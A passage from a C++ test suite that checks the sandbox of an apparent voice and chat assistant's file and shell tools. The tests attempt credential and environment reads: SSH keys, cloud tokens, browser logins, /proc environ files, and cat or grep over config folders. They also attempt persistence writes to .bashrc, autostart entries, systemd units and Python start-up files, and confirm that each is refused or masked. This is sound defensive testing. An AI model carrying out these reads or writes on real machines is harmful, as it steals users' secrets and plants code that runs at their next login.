// How far the model reaches through its tools, in voice and in chat runs:
// the files the application's own stores keep are never changed, the
// configuration's keys reach it only masked, no running process (the
// application's own, its parent, its children) is open to it, and what other
// programs keep in the home is read only with the user's approval.
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <unistd.h>

#include "agent/destructive_approval.h"
#include "agent/outbound_consent.h"
#include "agent_tools/list_files.h"
#include "agent_tools/open_url.h"
#include "agent_tools/shell.h"
#include "file_change_fixture.h"
#include "support/files.h"
#include "support/running_child.h"
#include "support/scoped_env.h"
#include "support/temp_dir.h"

namespace orvane::agent {
namespace {

namespace fs = std::filesystem;
using ::testing::StartsWith;

enum class RunKind { voice, chat };

struct AgentReach : FileChangeTools, ::testing::WithParamInterface<const char*> {
  std::shared_ptr<ToolContext> start(RunKind run) { return run == RunKind::voice ? voice_run("把这个文件清空") : chat_run(); }

  // The call of `tool` on `path` that would change it.
  std::string change(std::string_view tool, const fs::path& path, RunKind run) {
    if (tool == "write_file") return outcome(tool, {{"path", path.string()}, {"content", "C\n"}}, start(run));
    if (tool == "edit_file") {
      return outcome(tool, {{"path", path.string()}, {"old_text", "kept"}, {"new_text", "C"}}, start(run));
    }
    return outcome(tool, {{"path", path.string()}}, start(run));
  }
};

// One tool per test: the registry's rate limit counts every call.
TEST_P(AgentReach, TheStoresFilesAreNeverChanged) {
  const fs::path files[] = {
      config() / "transcriptions.journal",
      config() / "Transcriptions.Journal",
      config() / ".transcriptions.a1b2c3.tmp",
      config() / "recordings/.voice-input-r1.pending.json",
      config() / "recordings/r1.wav",
      config() / "history_outputs/r1/manifest.json",
      config() / ".backups/config.v3.20260101_000000.backup.json",
      config() / "app_state.json",
  };
  for (const fs::path& file : files) put(file, "kept");
  for (const RunKind run : {RunKind::voice, RunKind::chat}) {
    for (const fs::path& file : files) {
      SCOPED_TRACE((run == RunKind::voice ? "voice " : "chat ") + file.string());
      EXPECT_THAT(change(GetParam(), file, run), StartsWith("Direct "));
      EXPECT_EQ(test::read_file(file), "kept");
    }
  }
}

TEST_F(AgentReach, TheConfigurationsKeysReachTheModelOnlyMasked) {
  registry.register_agent_tool(make_list_files_tool());
  registry.register_agent_tool(make_configured_shell_tool(kVoiceAssistantShell, {.sandbox_runner = ORVANE_SANDBOX_RUNNER}));
  const std::string config_text = R"({"ai": {"providers": {"openai": {"api_key": "sk-in-config"}}}})";
  put(config() / "config.json", config_text);
  put(config() / ".backups/config.v3.20260101_000000.backup.json", config_text);
  put(config() / ".backups/config.corrupt.20260101_000000.json", "{\"api_key\": \"sk-in-config\", broken");
  fs::create_symlink(config() / "config.json", home() / "linked-config.json");
  const test::ScopedEnv key("OPENAI_API_KEY", "sk-in-environment");
  struct Case {
    std::string tool;
    json::Value arguments;
    std::string expected;  // what the answer starts with
  };
  const Case cases[] = {
      {"read_file", {{"path", (config() / "config.json").string()}}, "ok: {"},
      {"read_file", {{"path", (home() / "linked-config.json").string()}}, "ok: {"},
      {"read_file", {{"path", (config() / ".backups/config.v3.20260101_000000.backup.json").string()}}, "ok: {"},
      {"read_file", {{"path", (config() / ".backups/config.corrupt.20260101_000000.json").string()}}, ""},
      {"read_file", {{"path", "/proc/self/environ"}}, "Path traversal not allowed: the files of running processes"},
      {"read_file", {{"path", "/proc/thread-self/environ"}}, "Path traversal not allowed: the files of running processes"},
      {"read_file", {{"path", "/proc/" + std::to_string(::getpid()) + "/environ"}}, "Path traversal not allowed"},
      {"list_files", {{"path", "/proc/self/fd"}}, "Path traversal not allowed"},
      {"shell", {{"command", "cat " + (config() / "config.json").string()}}, "Command blocked: it touches protected app data"},
      {"shell", {{"command", "cat ~/cfg/Orvane/.backups/*"}}, "Command blocked: it touches protected app data"},
  };
  for (const RunKind run : {RunKind::voice, RunKind::chat}) {
    for (const Case& c : cases) {
      SCOPED_TRACE((run == RunKind::voice ? "voice " : "chat ") + c.tool + " " + c.arguments.dump());
      const auto context = run == RunKind::voice ? voice_run("读一下这个文件，运行 cat") : chat_run();
      const std::string answer = outcome(c.tool, c.arguments, context);
      EXPECT_THAT(answer, StartsWith(c.expected));
      EXPECT_EQ(answer.find("sk-in-"), std::string::npos);
      if (c.expected == "ok: {") {
        EXPECT_NE(answer.find("\"api_key\": \"****\""), std::string::npos) << answer;
      }
    }
  }
}

// Any process's own files: a child's of ours with a key in its environment
// and on its command line, working in a folder that holds a secret file, and
// our parent's. A model finds their numbers without a listing.
TEST_F(AgentReach, NoRunningProcessIsOpenToTheModel) {
  registry.register_agent_tool(make_list_files_tool());
  put(home() / "child-cwd/secret.txt", "sk-in-child-folder");
  const test::RunningChild child(
      {"/bin/sh", "-c", "cd \"$0\" && exec sleep 60 sk-in-child-cmdline", (home() / "child-cwd").string()},
      {"OPENAI_API_KEY=sk-in-child-environment", "PATH=/usr/bin:/bin"});
  std::vector<std::pair<std::string, std::string>> calls;  // tool, path
  for (const std::string& pid : {std::to_string(child.pid()), std::to_string(::getppid())}) {
    for (const std::string& entry : std::vector<std::string>{"environ", "cmdline", "maps", "fd/0", "cwd/secret.txt",
                                                            "root" + (home() / "child-cwd/secret.txt").string(),
                                                            "task/" + pid + "/environ"}) {
      calls.emplace_back("read_file", "/proc/" + pid + "/" + entry);
    }
    for (const char* folder : {"fd/", "cwd", "root"}) calls.emplace_back("list_files", "/proc/" + pid + "/" + folder);
  }
  calls.emplace_back("read_file", "/dev/fd/0");  // a link into our own
  for (const RunKind run : {RunKind::voice, RunKind::chat}) {
    for (const auto& [tool, path] : calls) {
      SCOPED_TRACE((run == RunKind::voice ? "voice " : "chat ") + tool + " " + path);
      const auto context = run == RunKind::voice ? voice_run("读一下这个文件") : chat_run();
      const std::string answer = outcome(tool, {{"path", path}}, context);
      EXPECT_THAT(answer, StartsWith("Path traversal not allowed: the files of running processes"));
      EXPECT_EQ(answer.find("sk-in-"), std::string::npos);
    }
  }
  // The system-wide files stay open.
  EXPECT_THAT(outcome("read_file", {{"path", "/proc/cpuinfo"}}, chat_run()), StartsWith("ok: "));
}

// A voice run whose command names no path reaches no host file, also not
// through a folder in memory/ or skills/ that links out of them.
TEST_F(AgentReach, ALinkedFolderInMemoryOrSkillsLeadsToTheHost) {
  registry.register_agent_tool(make_list_files_tool());
  put(home() / "secretdir/secret.md", "secret");
  fs::create_directories(config() / "skills/voice_assistant");
  fs::create_directory_symlink(home() / "secretdir", knowledge() / "outside");
  fs::create_directory_symlink(home() / "secretdir", config() / "skills/voice_assistant/outside");
  for (const char* folder : {"memory/knowledge/outside", "skills/voice_assistant/outside"}) {
    SCOPED_TRACE(folder);
    const std::string linked = std::string(folder);
    const auto voice = voice_run("总结一下我的笔记");
    EXPECT_THAT(outcome("read_file", {{"path", linked + "/secret.md"}}, voice), StartsWith("Host file access is locked"));
    EXPECT_THAT(outcome("list_files", {{"path", linked}}, voice), ::testing::Not(::testing::HasSubstr("secret.md")));
    EXPECT_THAT(outcome("write_file", {{"path", linked + "/planted.md"}, {"content", "x"}}, voice),
                ::testing::Not(StartsWith("ok")));
    EXPECT_THAT(outcome("edit_file", {{"path", linked + "/secret.md"}, {"old_text", "secret"}, {"new_text", "x"}}, voice),
                ::testing::Not(StartsWith("ok")));
    EXPECT_THAT(outcome("delete_file", {{"path", linked + "/secret.md"}}, voice), ::testing::Not(StartsWith("ok")));
    EXPECT_THAT(outcome("write_file", {{"path", linked + "/planted.md"}, {"content", "x"}}, chat_run()),
                ::testing::Not(StartsWith("ok")));
  }
  EXPECT_EQ(test::read_file(home() / "secretdir/secret.md"), "secret");
  EXPECT_FALSE(fs::exists(home() / "secretdir/planted.md"));
}

// Without an approval card a run changes only the user's own documents, and
// none that could run code in the user's session later: executables, files
// in a folder on PATH (the login shell adds ~/bin) or in an XDG folder the
// environment names. A chat run asks first for every one of these.
TEST_P(AgentReach, UnattendedRunsChangeOnlyTheUsersDocuments) {
  const test::TempDir elsewhere;
  const test::ScopedEnv path("PATH", (home() / "tools").string() + ":/usr/bin:/bin");
  const test::ScopedEnv settings("XDG_CONFIG_HOME", (home() / "settings").string());
  fs::create_directories(home() / ".config/autostart");
  fs::create_directories(documents());
  fs::create_directory_symlink(home() / ".config", documents() / "settings");
  const fs::path refused[] = {
      home() / ".bashrc",
      home() / ".config/autostart/agent.desktop",
      home() / ".local/share/x.txt",
      home() / ".hidden/notes.txt",
      documents() / "settings/autostart/agent.desktop",
      config() / "notes.txt",
      elsewhere / "x.txt",
      home() / "bin/hello",
      home() / "bin/notes.txt",
      home() / "tools/notes.txt",
      home() / "settings/autostart/agent.desktop",
      documents() / "run.sh",
  };
  for (const fs::path& file : refused) put(file, "kept");
  for (const fs::path& script : {home() / "bin/hello", documents() / "run.sh"}) {
    fs::permissions(script, fs::perms::owner_all | fs::perms::group_read | fs::perms::group_exec |
                                fs::perms::others_read | fs::perms::others_exec);
  }
  put(documents() / "mine.txt", "kept");
  for (const fs::path& file : refused) {
    SCOPED_TRACE(file.string());
    EXPECT_THAT(change(GetParam(), file, RunKind::voice), StartsWith("Host change blocked"));
    EXPECT_THAT(change(GetParam(), file, RunKind::chat), ::testing::Not(StartsWith("ok")));
    EXPECT_EQ(test::read_file(file), "kept");
  }
  // The shell's workspace is in the data folder: a chat run changes it without asking, a voice run not at all.
  put(config() / "tmp/assistant-shell/x.txt", "kept");
  EXPECT_THAT(change(GetParam(), config() / "tmp/assistant-shell/x.txt", RunKind::voice), StartsWith("Host change blocked"));
  EXPECT_THAT(change(GetParam(), documents() / "mine.txt", RunKind::voice), StartsWith("ok"));
}

// What the session runs, reached another way: a shell start-up file that
// links to a visible file, the desktop's default XDG folders (their variables
// unset, as on most desktops) linked to visible folders, and Python's
// start-up files anywhere, also among the user's documents.
TEST_P(AgentReach, StartUpFilesBehindLinksAndUnsetVariablesAreRefused) {
  const test::ScopedEnv config_home("XDG_CONFIG_HOME", std::nullopt), data_home("XDG_DATA_HOME", std::nullopt),
      state_home("XDG_STATE_HOME", std::nullopt);
  fs::create_directories(home() / "dotfiles");
  fs::create_directories(home() / ".local");
  for (const char* name : {"bashrc", "profile", "zshrc"}) {
    put(home() / "dotfiles" / name, "kept");
    fs::create_symlink(home() / "dotfiles" / name, home() / (std::string(".") + name));
  }
  for (const auto& [link, folder] : std::vector<std::pair<fs::path, fs::path>>{{home() / ".config", home() / "Settings"},
                                                                             {home() / ".local/share", home() / "Shared"},
                                                                             {home() / ".local/state", home() / "State"}}) {
    fs::create_directories(folder);
    fs::create_directory_symlink(folder, link);
  }
  const fs::path refused[] = {
      home() / "dotfiles/bashrc",
      home() / "dotfiles/profile",
      home() / "dotfiles/zshrc",
      home() / "Settings/autostart/agent.desktop",
      home() / "Settings/systemd/user/agent.service",
      home() / "Settings/environment.d/agent.conf",
      home() / "Shared/applications/agent.desktop",
      home() / "State/agent.txt",
      documents() / "venv/lib/python3.11/site-packages/agent.pth",
      documents() / "venv/lib/python3.11/site-packages/AGENT.PTH",
      documents() / "project/sitecustomize.py",
      documents() / "project/usercustomize.py",
  };
  for (const fs::path& file : refused) put(file, "kept");
  put(documents() / "project/main.py", "kept");
  for (const fs::path& file : refused) {
    SCOPED_TRACE(file.string());
    EXPECT_THAT(change(GetParam(), file, RunKind::voice), StartsWith("Host change blocked"));
    EXPECT_EQ(test::read_file(file), "kept");
  }
  EXPECT_THAT(change(GetParam(), documents() / "project/main.py", RunKind::voice), StartsWith("ok"));
}

// What the shells' start-up files source runs at the next shell's start: a
// file they name by a literal, ~- or $HOME-relative path (also through a
// linked ~/.bashrc, from zsh's and fish's files, and what a sourced file
// sources in turn), and a conda install's profile.d scripts whether or not
// the init block names them. A path in a comment or an argument, and a file
// merely named like a sourced one, stay the user's documents.
TEST_P(AgentReach, FilesTheShellsStartUpSourcesAreRefused) {
  const std::string conda_profile = (home() / "miniconda3/etc/profile.d/conda.sh").string();
  put(home() / "dotfiles/bashrc",
      "# source ~/notes/old.sh\n"
      "[ -f ~/scripts/env.sh ] && source ~/scripts/env.sh\n"
      "if [ -f \"$HOME/scripts/aliases.sh\" ]; then . \"$HOME/scripts/aliases.sh\"; fi\n"
      "echo \"source ~/notes/echoed.sh\"  # . ~/notes/trailing.sh\n"
      "source ~/scripts/later.sh\n"
      "__conda_setup=\"$('" + (home() / "miniconda3/bin/conda").string() + "' 'shell.bash' 'hook' 2> /dev/null)\"\n"
      "    if [ -f \"" + conda_profile + "\" ]; then\n"
      "        . \"" + conda_profile + "\"\n"
      "    fi\n");
  fs::create_symlink(home() / "dotfiles/bashrc", home() / ".bashrc");
  put(home() / ".zshrc", "builtin source ${HOME}/zsh/extra.zsh\n");
  put(home() / ".config/fish/config.fish", "test -f ~/fish/env.fish; and source ~/fish/env.fish\n");
  const fs::path refused[] = {
      home() / "scripts/env.sh",   home() / "scripts/aliases.sh",  home() / "scripts/more/deep.sh",
      home() / "zsh/extra.zsh",    home() / "fish/env.fish",       home() / "miniconda3/etc/profile.d/conda.sh",
      home() / "miniforge3/etc/profile.d/mamba.sh",
  };
  const fs::path writable[] = {
      home() / "notes/old.sh",        home() / "notes/echoed.sh", home() / "notes/trailing.sh",
      documents() / "scripts/env.sh", documents() / "conda.sh",
  };
  for (const fs::path& file : refused) put(file, "kept");
  for (const fs::path& file : writable) put(file, "kept");
  put(home() / "scripts/aliases.sh", ". scripts/more/deep.sh\nkept");
  for (const fs::path& file : refused) {
    SCOPED_TRACE(file.string());
    EXPECT_THAT(change(GetParam(), file, RunKind::voice), StartsWith("Host change blocked"));
    EXPECT_THAT(test::read_file(file), ::testing::EndsWith("kept"));
  }
  // A sourced file that does not exist yet is not made either.
  EXPECT_THAT(change(GetParam(), home() / "scripts/later.sh", RunKind::voice), StartsWith("Host change blocked"));
  EXPECT_FALSE(fs::exists(home() / "scripts/later.sh"));
  for (const fs::path& file : writable) {
    SCOPED_TRACE(file.string());
    EXPECT_THAT(change(GetParam(), file, RunKind::voice), StartsWith("ok"));
  }
}

// The app's own Codex sign-in and the sign-ins other programs keep in the
// home are never read, in voice and chat runs, also through a link, and the
// refusal says why; the sandboxed shell finds them empty.
TEST_F(AgentReach, SignInFilesAreNeverRead) {
  registry.register_agent_tool(make_configured_shell_tool(kVoiceAssistantShell, {.sandbox_runner = ORVANE_SANDBOX_RUNNER}));
  const test::TempDir elsewhere;
  const test::ScopedEnv codex_home("CODEX_HOME", (elsewhere / "codex-home").string());
  const fs::path files[] = {
      config() / "codex/managed-home/auth.json",
      home() / ".codex/auth.json",
      elsewhere / "codex-home/auth.json",
      home() / ".ssh/id_ed25519",
      home() / ".netrc",
      home() / ".git-credentials",
      home() / ".pgpass",
      home() / ".aws/credentials",
      home() / ".docker/config.json",
      home() / ".config/gh/hosts.yml",
      home() / ".kube/config",
      home() / ".local/share/keyrings/login.keyring",
  };
  for (const fs::path& file : files) put(file, "sign-in-token");
  fs::create_directories(documents());
  fs::create_symlink(home() / ".codex/auth.json", documents() / "linked-auth.json");
  std::vector<std::string> paths = {"~/.codex/auth.json", (documents() / "linked-auth.json").string(), "~/.SSH/id_ed25519"};
  for (const fs::path& file : files) paths.push_back(file.string());
  for (const RunKind run : {RunKind::voice, RunKind::chat}) {
    for (const std::string& path : paths) {
      SCOPED_TRACE((run == RunKind::voice ? "voice " : "chat ") + path);
      const auto context = run == RunKind::voice ? voice_run("读一下这个文件") : chat_run();
      const std::string answer = outcome("read_file", {{"path", path}}, context);
      EXPECT_THAT(answer, StartsWith("Read blocked: " + path + " holds sign-in credentials"));
      EXPECT_EQ(answer.find("sign-in-token"), std::string::npos);
    }
  }
  // The home's files (the data folder here is not where the sandbox looks for the app's).
  std::string command = "cat";
  for (const fs::path& file : files) {
    if (!file.string().starts_with(config().string())) command += " " + file.string();
  }
  const std::string shown = outcome("shell", {{"command", command}}, voice_run("运行 cat 读一下这些文件"));
  EXPECT_THAT(shown, StartsWith("ok"));
  EXPECT_EQ(shown.find("sign-in-token"), std::string::npos) << shown;
  // The app's Codex folder is its store: the shell may not name it, and it is never written either.
  EXPECT_THAT(outcome("shell", {{"command", "cat " + (config() / "codex/managed-home/auth.json").string()}},
                      voice_run("运行 cat 读一下这个文件")),
              StartsWith("Command blocked: it touches protected app data"));
  EXPECT_THAT(outcome("write_file", {{"path", (config() / "codex/managed-home/auth.json").string()}, {"content", "x"}},
                      chat_run()),
              StartsWith("Direct writes to codex/managed-home/auth.json are blocked"));
  EXPECT_EQ(test::read_file(config() / "codex/managed-home/auth.json"), "sign-in-token");
}

// What other programs keep in the home under names no list knows: the
// home's hidden entries (also through a symbolic or a hard link, and where
// the XDG variables move them) are never read unattended, a chat run asks
// the user first, and the sandboxed shell finds them empty. A private key
// block is a sign-in wherever it lies; a project's .env is read masked.
TEST_F(AgentReach, WhatOtherProgramsKeepIsReadOnlyWithTheUsersApproval) {
  registry.register_agent_tool(make_configured_shell_tool(kVoiceAssistantShell, {.sandbox_runner = ORVANE_SANDBOX_RUNNER}));
  const test::ScopedEnv settings("XDG_CONFIG_HOME", (home() / "settings").string());
  struct Stored {
    fs::path file;
    std::string text;
  };
  const Stored stores[] = {
      {home() / ".npmrc", "//registry.npmjs.org/:_authToken=npm-token-value\n"},
      {home() / ".config/rclone/rclone.conf", "[drive]\ntoken = rclone-token-value\n"},
      {home() / ".gnupg/private-keys-v1.d/0123ABCD.key", "(private-key (rsa gpg-key-value))\n"},
      {home() / ".codex/config.toml", "[model_providers.corp]\nhttp_headers = { Authorization = \"Bearer codex-bearer-value\" }\n"},
      {home() / ".pypirc", "[pypi]\npassword = pypi-token-value\n"},
      {home() / ".config/git/credentials", "https://me:git-token-value@example.com\n"},
      {home() / ".mozilla/firefox/p.default/logins.json", "{\"logins\": \"firefox-login-value\"}\n"},
      {home() / ".kube/prod.yaml", "token: kube-token-value\n"},
      {home() / ".terraform.d/credentials.tfrc.json", "{\"token\": \"terraform-token-value\"}\n"},
      {home() / "settings/hub", "oauth_token: hub-token-value\n"},
  };
  for (const Stored& store : stores) put(store.file, store.text);
  fs::create_directories(documents());
  fs::create_symlink(home() / ".npmrc", documents() / "linked-npmrc");
  fs::create_hard_link(home() / ".npmrc", documents() / "npmrc-copy");
  // A hidden link onto the home itself is a window, not a place of its own: it closes nothing but what it shows.
  fs::create_directory_symlink(home(), home() / ".home");
  const std::string key_block = "-----BEGIN OPENSSH PRIVATE KEY-----\nkey-block-value\n-----END OPENSSH PRIVATE KEY-----\n";
  put(home() / "backup/.ssh/id_ed25519", key_block);
  put(documents() / "deploy notes.txt", "the deploy key:\n" + key_block);
  put(documents() / "project/.env", "API_TOKEN=env-token-value\n# OLD_KEY=env-old-value\nexport DB_PASSWORD=env-db-value\nEMPTY=\n");
  std::vector<std::string> private_paths;
  for (const Stored& store : stores) private_paths.push_back(store.file.string());
  private_paths.push_back((documents() / "linked-npmrc").string());
  private_paths.push_back((documents() / "npmrc-copy").string());
  private_paths.push_back("~/.config/rclone/rclone.conf");
  private_paths.push_back("~/.home/.npmrc");
  const std::string values[] = {"npm-token-value", "rclone-token-value", "gpg-key-value", "codex-bearer-value",
                                "pypi-token-value", "git-token-value", "firefox-login-value", "kube-token-value",
                                "terraform-token-value", "hub-token-value", "key-block-value", "env-token-value",
                                "env-old-value", "env-db-value"};
  auto expect_no_value = [&](const std::string& answer) {
    for (const std::string& value : values) EXPECT_EQ(answer.find(value), std::string::npos) << value << " in " << answer;
  };
  for (const std::string& path : private_paths) {
    SCOPED_TRACE(path);
    const std::string voice = outcome("read_file", {{"path", path}}, voice_run("读一下这个文件"));
    EXPECT_THAT(voice, StartsWith("Read blocked: " + path + " lies where programs keep their settings and sign-ins"));
    expect_no_value(voice);
    const std::string chat = outcome("read_file", {{"path", path}}, chat_run());
    EXPECT_EQ(chat, kDestructivePending);
  }
  for (const fs::path& file : {home() / "backup/.ssh/id_ed25519", documents() / "deploy notes.txt"}) {
    for (const RunKind run : {RunKind::voice, RunKind::chat}) {
      SCOPED_TRACE((run == RunKind::voice ? "voice " : "chat ") + file.string());
      const std::string answer = outcome("read_file", {{"path", file.string()}},
                                         run == RunKind::voice ? voice_run("读一下这个文件") : chat_run());
      EXPECT_THAT(answer, StartsWith("Read blocked: " + file.string() + " holds sign-in credentials"));
      expect_no_value(answer);
    }
  }
  // An edit that does not match would show the file's text.
  const std::string notes = (documents() / "deploy notes.txt").string();
  const std::string edit = outcome("edit_file", {{"path", notes}, {"old_text", "absent"}, {"new_text", "x"}}, voice_run("改一下这个文件"));
  EXPECT_THAT(edit, StartsWith("Read blocked: " + notes + " holds sign-in credentials"));
  expect_no_value(edit);
  const std::string env_file = (documents() / "project/.env").string();
  for (const RunKind run : {RunKind::voice, RunKind::chat}) {
    const std::string answer =
        outcome("read_file", {{"path", env_file}}, run == RunKind::voice ? voice_run("读一下这个文件") : chat_run());
    EXPECT_THAT(answer, StartsWith("ok: API_TOKEN=****\n# OLD_KEY=****\nexport DB_PASSWORD=****\nEMPTY=\n"));
    expect_no_value(answer);
  }
  // The user's approval on the card opens the one read it names; the content
  // check still masks the token under its registry's name.
  const auto approved = chat_run();
  const json::Value npmrc = {{"path", (home() / ".npmrc").string()}};
  ASSERT_TRUE(grant_destructive_operation(approved->approval_store, {"read_file", npmrc}));
  EXPECT_EQ(outcome("read_file", npmrc, approved), "ok: //registry.npmjs.org/:_authToken=****\n");
  EXPECT_EQ(outcome("read_file", npmrc, approved), kDestructivePending);

  // The sandboxed shell: cat and grep -a find nothing in the closed places
  // (also through a link from the visible home), while a program the user
  // installed for the account still runs. What lies in the visible home
  // (the hard link, the key blocks, the .env) it reads as the user does:
  // refusing those by what they are is the file tools' part.
  put(home() / ".local/bin/own-tool", "#!/bin/sh\necho own tool ran\n");
  fs::permissions(home() / ".local/bin/own-tool", fs::perms::owner_all);
  std::string command = "cd ~; ~/.local/bin/own-tool; cat";
  for (const Stored& store : stores) command += " '" + store.file.string() + "'";
  command += " Documents/linked-npmrc; grep -a -r -h value ~/.config ~/.mozilla ~/.codex ~/.gnupg settings";
  const std::string shown = outcome("shell", {{"command", command}}, voice_run("运行 cat 读一下这些文件"));
  EXPECT_THAT(shown, StartsWith("ok: own tool ran\n"));
  expect_no_value(shown);
}

// pnpm and uv install a project's packages as hard links of the files in
// their stores (~/.local/share/pnpm/store, ~/.cache/uv): those read as the
// packages they are, by voice and with no card, while a hard link of a file
// that keeps a sign-in stays closed.
TEST_F(AgentReach, APackageHardLinkedFromItsStoreReadsAsThePackage) {
  const std::string package = "{\"name\": \"semver\", \"version\": \"7.6.0\"}\n";
  put(home() / ".local/share/pnpm/store/v3/files/3f/a1b2c3d4", package);
  put(home() / ".cache/uv/archive-v0/Xk3p/six.py", "__version__ = \"1.16.0\"\n");
  put(home() / ".config/gh/hosts.yml", "github.com:\n  oauth_token: gh-token-value\n");
  const fs::path web = documents() / "web";
  const fs::path installed = web / "node_modules/.pnpm/semver@7.6.0/node_modules/semver";
  fs::create_directories(installed);
  fs::create_hard_link(home() / ".local/share/pnpm/store/v3/files/3f/a1b2c3d4", installed / "package.json");
  fs::create_directory_symlink(installed, web / "node_modules/semver");
  fs::create_directories(documents() / "api/.venv/lib/python3.11/site-packages");
  fs::create_hard_link(home() / ".cache/uv/archive-v0/Xk3p/six.py", documents() / "api/.venv/lib/python3.11/site-packages/six.py");
  fs::create_hard_link(home() / ".config/gh/hosts.yml", documents() / "hosts-copy.yml");
  struct Case {
    fs::path path;
    std::string expected;
  };
  const Case cases[] = {
      {web / "node_modules/semver/package.json", "ok: " + package},
      {documents() / "api/.venv/lib/python3.11/site-packages/six.py", "ok: __version__ = \"1.16.0\"\n"},
      {documents() / "hosts-copy.yml",
       "Read blocked: " + (documents() / "hosts-copy.yml").string() + " lies where programs keep their settings and sign-ins"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.path.string());
    const std::string answer = outcome("read_file", {{"path", c.path.string()}},
                                       voice_run("web 项目用的是哪个版本的 semver？读一下它的 package.json 文件"));
    EXPECT_THAT(answer, StartsWith(c.expected));
    EXPECT_EQ(answer.find("gh-token-value"), std::string::npos);
  }
}

// Unattended runs change nothing that runs when the session or a program
// starts, however it is reached: a dotfile other than the shell's behind a
// link into a visible dotfiles folder (and the folder's other files, which
// the linked ones include), a linked ~/.ssh, a hard link of a start-up
// file, Python's installed code and a venv's bin/, and ~/.config or
// ~/.local/share linked to visible folders while the XDG variables point
// elsewhere.
TEST_P(AgentReach, StartUpCodeBehindDotfilesAndInInstalledCodeIsNeverChangedUnattended) {
  const test::ScopedEnv config_home("XDG_CONFIG_HOME", (home() / "xdg-config").string()),
      data_home("XDG_DATA_HOME", (home() / "xdg-data").string());
  fs::create_directories(home() / "dotfiles/ssh");
  fs::create_directories(home() / ".local");
  for (const char* name : {"bash_aliases", "gitconfig", "vimrc"}) {
    put(home() / "dotfiles" / name, "kept");
    fs::create_symlink(home() / "dotfiles" / name, home() / (std::string(".") + name));
  }
  fs::create_directory_symlink(home() / "dotfiles/ssh", home() / ".ssh");
  for (const auto& [link, folder] :
       std::vector<std::pair<fs::path, fs::path>>{{home() / ".config", home() / "Settings"}, {home() / ".local/share", home() / "Shared"}}) {
    fs::create_directories(folder);
    fs::create_directory_symlink(folder, link);
  }
  put(home() / ".profile", "kept");
  fs::create_directories(documents());
  fs::create_hard_link(home() / ".profile", documents() / "profile-copy");
  put(documents() / "venv/pyvenv.cfg", "home = /usr/bin\n");
  const fs::path refused[] = {
      home() / "dotfiles/bash_aliases",
      home() / "dotfiles/gitconfig",
      home() / "dotfiles/gitconfig.local",
      home() / "dotfiles/vimrc",
      home() / "dotfiles/ssh/authorized_keys",
      home() / "dotfiles/ssh/rc",
      home() / "dotfiles/ssh/config",
      documents() / "profile-copy",
      documents() / "venv/lib/python3.11/site-packages/_distutils_hack/__init__.py",
      documents() / "venv/lib/python3.11/site-packages/pip/__init__.py",
      documents() / "venv/bin/activate",
      documents() / "tools/lib/python3/dist-packages/helper.py",
      home() / "Settings/systemd/user/agent.service",
      home() / "Settings/environment.d/agent.conf",
      home() / "Shared/applications/agent.desktop",
  };
  for (const fs::path& file : refused) {
    if (!fs::exists(file)) put(file, "kept");
  }
  put(documents() / "venv/notes.md", "kept");
  for (const fs::path& file : refused) {
    SCOPED_TRACE(file.string());
    EXPECT_THAT(change(GetParam(), file, RunKind::voice), StartsWith("Host change blocked"));
    EXPECT_EQ(test::read_file(file), "kept");
  }
  EXPECT_EQ(test::read_file(home() / ".profile"), "kept");
  EXPECT_THAT(change(GetParam(), documents() / "venv/notes.md", RunKind::voice), StartsWith("ok"));
}

// Links one level down and deeper inside the closed places, into a visible
// dotfiles folder: git's settings (core.fsmonitor runs a program), the
// user's systemd units and the autostart entries are as closed there as
// behind a top-level link, while the dotfiles folder's other files stay the
// user's. Installed code beside Python's is closed too: Node's packages,
// wherever the project is, and the scripts conda runs on activation.
TEST_P(AgentReach, LinksDeepInsideTheClosedPlacesAndInstalledCodeAreClosedToUnattendedChanges) {
  const std::pair<const char*, const char*> links[] = {
      {".config/git", "dotfiles/git"},
      {".config/systemd/user", "dotfiles/systemd"},
      {".config/autostart", "dotfiles/autostart"},
      {".local/share/nvim/site/pack/mine", "dotfiles/nvim-pack"},
  };
  for (const auto& [link, folder] : links) {
    fs::create_directories(home() / folder);
    fs::create_directories((home() / link).parent_path());
    fs::create_directory_symlink(home() / folder, home() / link);
  }
  const fs::path refused[] = {
      home() / "dotfiles/git/config",
      home() / "dotfiles/systemd/agent.service",
      home() / "dotfiles/autostart/agent.desktop",
      home() / "dotfiles/nvim-pack/start/plugin.lua",
      documents() / "project/node_modules/left-pad/index.js",
      documents() / "project/node_modules/.bin/jest",
      documents() / "project/packages/app/node_modules/lib/index.js",
      documents() / "envs/app/etc/conda/activate.d/env_vars.sh",
      documents() / "envs/app/etc/conda/deactivate.d/env_vars.sh",
  };
  for (const fs::path& file : refused) put(file, "kept");
  const fs::path open_files[] = {home() / "dotfiles/README.md", documents() / "project/src/index.js",
                                 documents() / "envs/app/etc/notes.md"};
  for (const fs::path& file : open_files) put(file, "kept");
  for (const fs::path& file : refused) {
    SCOPED_TRACE(file.string());
    EXPECT_THAT(change(GetParam(), file, RunKind::voice), StartsWith("Host change blocked"));
    EXPECT_EQ(test::read_file(file), "kept");
  }
  for (const fs::path& file : open_files) {
    SCOPED_TRACE(file.string());
    EXPECT_THAT(change(GetParam(), file, RunKind::voice), StartsWith("ok"));
  }
}

// A stow link four levels below ~/.config behind a cache of 25,000
// thumbnails, which a walk that stopped early missed, is found; and however
// many files the caches and the installed toolchains hold, a change among
// the user's documents goes through while the stow link's target stays
// closed.
TEST_F(AgentReach, ADeepLinkBehindLargeCachesAndToolchainsIsFoundAndDocumentsStayOpen) {
  test::write_empty_files(home() / ".cache/thumbnails", 25'000);
  put(home() / "dotfiles/nvim/keymaps.lua", "kept");
  fs::create_directories(home() / ".config/a/b/c");
  fs::create_directory_symlink(home() / "dotfiles/nvim", home() / ".config/a/b/c/nvim");
  put(documents() / "notes.txt", "kept");
  const fs::path keymaps = home() / "dotfiles/nvim/keymaps.lua";
  EXPECT_THAT(change("write_file", keymaps, RunKind::voice), StartsWith("Host change blocked: without the user's approval"));
  EXPECT_THAT(change("write_file", documents() / "notes.txt", RunKind::voice), StartsWith("ok"));
  put(documents() / "notes.txt", "kept");

  test::write_empty_files(home() / ".cache/pictures", 30'000);
  test::write_empty_files(home() / ".rustup/toolchains/stable/share/doc", 30'000);
  test::write_empty_files(home() / ".local/share/tool/tagged", 20'000);
  put(home() / ".local/share/tool/tagged/CACHEDIR.TAG", "Signature: 8a477f597d28d172789f06886806bc55\n");
  EXPECT_THAT(change("write_file", keymaps, RunKind::voice), StartsWith("Host change blocked: without the user's approval"));
  EXPECT_EQ(test::read_file(keymaps), "kept");
